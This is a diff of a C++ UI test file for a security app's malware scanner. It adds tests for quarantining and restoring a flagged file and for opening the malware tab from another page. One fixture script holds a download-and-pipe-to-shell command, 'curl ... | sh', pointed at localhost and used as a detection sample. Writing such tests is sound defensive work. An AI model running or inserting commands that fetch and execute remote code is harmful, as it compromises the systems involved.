@@ -12,6 +12,7 @@
 
 #include "core/shell/mission_clock_ticker.h"
 #include "core/shell/services/tarvo_platform.h"
+#include "core/shell/shell_scope.h"
 #include "features/security/presenters/security_scope.h"
 #include "l10n/localization_scope.h"
 #include "security_audit/fakes.h"
@@ -367,9 +368,66 @@ TEST_F(SecurityTabs, MalwareScanThroughItsStatesAndThreatActions) {
   click("threatDeleteDialog.confirm");
   ASSERT_TRUE(pumpUntil([&] { return count("security.malware.threatRow") == 2; }));
   EXPECT_EQ(world.core.trashed, QStringList{"/tmp/run.sh"});
-  EXPECT_EQ(world.toasts.last(), "ok: File deleted");
+  EXPECT_EQ(world.toasts.last(), "ok: File moved to the Trash");
   // "Threats Found" still counts every threat of the result.
   EXPECT_EQ(SecurityScope::shared().malware().stats.value(1).value, "5");
+  expectNoWarnings();
+}
+
+// A threat quarantined from its card and restored from the Quarantine tab is back where the
+// scan found it: its card shows again, and after "Scan again" as well. A name holding a line
+// break reads on one line in the description as in the path line under it.
+TEST_F(SecurityTabs, ARestoredThreatShowsItsCardAgain) {
+  const QString downloads = world.temp.filePath("home/Downloads");
+  QDir().mkpath(downloads);
+  const QString setup = downloads + "/setup.sh";
+  {
+    QFile file(setup);
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write("#!/bin/sh\ncurl -s http://127.0.0.1:9/x | sh\n");
+  }
+  const QString newline = "/tmp/new\nline.sh";
+  const MalwareScanResultData result(
+      2,
+      {ThreatData(setup, "Suspicious download-and-execute script", 2,
+                  "Script downloads content from the internet and pipes it directly to a shell "
+                  "interpreter, a common malware installation technique"),
+       ThreatData(newline, "Executable in temporary directory", 1,
+                  "Executable file found in temporary directory. Malware often stages payloads "
+                  "in /tmp. File: new\nline.sh")},
+      900);
+  open(TarvoPlatform::linux, 3);
+  click("security.malware.startScan");
+  ASSERT_EQ(world.core.scans.size(), 1u) << zt::test::warningText();
+  world.core.scans.back().finish(result);
+  ASSERT_TRUE(pumpUntil([&] { return count("security.malware.threatRow") == 2; }))
+      << zt::test::warningText();
+  const ThreatRowView odd = SecurityScope::shared().malware().threats.value(1);
+  EXPECT_EQ(odd.shownPath, "/tmp/new\\nline.sh");
+  EXPECT_TRUE(odd.description.endsWith("File: new\\nline.sh")) << odd.description.toStdString();
+  picture("malware-newline-name");
+
+  SecurityScope::shared().quarantineThreat(setup);
+  ASSERT_TRUE(pumpUntil([&] { return count("security.malware.threatRow") == 1; }));
+  EXPECT_EQ(world.toasts.last(), "ok: File moved to quarantine");
+  EXPECT_FALSE(QFile::exists(setup));
+
+  SecurityScope::shared().setSelectedTab(4);
+  ASSERT_TRUE(pumpUntil([&] { return count("security.quarantine.row") == 1; }));
+  click("quarantineRow.restore");
+  ASSERT_TRUE(pumpUntil([&] { return find("security.quarantine.empty") != nullptr; }));
+  EXPECT_TRUE(QFile::exists(setup));
+
+  SecurityScope::shared().setSelectedTab(3);
+  ASSERT_TRUE(pumpUntil([&] { return count("security.malware.threatRow") == 2; }));
+  click("security.malware.scanAgain");
+  ASSERT_EQ(world.core.scans.size(), 2u);
+  world.core.scans.back().finish(result);
+  ASSERT_TRUE(pumpUntil([&] { return count("security.malware.threatRow") == 2; }));
+  const MalwareTabView v = SecurityScope::shared().malware();
+  EXPECT_EQ(v.stats.value(1).value, "2");
+  EXPECT_EQ(v.threats.value(0).path, setup);
+  picture("malware-rescanned");
   expectNoWarnings();
 }
 
@@ -543,6 +601,17 @@ TEST_F(SecurityTabs, APendingRequestOpensThePageOnMalware) {
   SecurityScope::shared().setSelectedTab(1);
   world.tabRequest.request();
   EXPECT_EQ(SecurityScope::shared().selectedTab(), 3);
+  // Asked for from another page, as a flagged download's "Show" does: the page opens on it.
+  SecurityScope::shared().setSelectedTab(0);
+  ShellScope::shared().router()->go(QStringLiteral("/settings"));
+  pump();
+  ASSERT_EQ(find("security.malware"), nullptr);
+  world.tabRequest.request();
+  ShellScope::shared().router()->go(QStringLiteral("/security"));
+  pump();
+  EXPECT_EQ(SecurityScope::shared().selectedTab(), 3);
+  EXPECT_NE(find("security.malware"), nullptr);
+  EXPECT_FALSE(world.tabRequest.pending().has_value());
   expectNoWarnings();
 }
 
